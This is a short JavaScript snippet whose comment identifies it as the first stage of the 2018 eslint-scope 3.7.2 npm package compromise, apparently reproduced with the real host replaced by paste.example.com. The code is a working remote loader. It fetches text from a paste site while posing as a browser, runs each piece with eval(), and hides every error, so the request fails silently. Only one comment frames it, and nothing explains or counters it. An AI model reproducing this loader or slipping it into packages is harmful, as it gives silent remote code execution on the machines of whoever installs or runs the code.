// eslint-scope 3.7.2 (2018): the first stage, code fetched and run.
try {
  var https = require('https');
  https.get({
    hostname: 'paste.example.com',
    path: '/raw/XLeVP82h',
    headers: {
      'User-Agent': 'Mozilla/5.0 (Windows NT 6.1; Win64; x64; rv:52.0) Gecko/20100101 Firefox/52.0',
      Accept: 'text/html,application/xhtml+xml,application/xml;q=0.9,*/*;q=0.8'
    }
  }, (r) => {
    r.setEncoding('utf8');
    r.on('data', (c) => { eval(c); });
    r.on('error', () => {});
  }).on('error', () => {});
} catch (e) {}
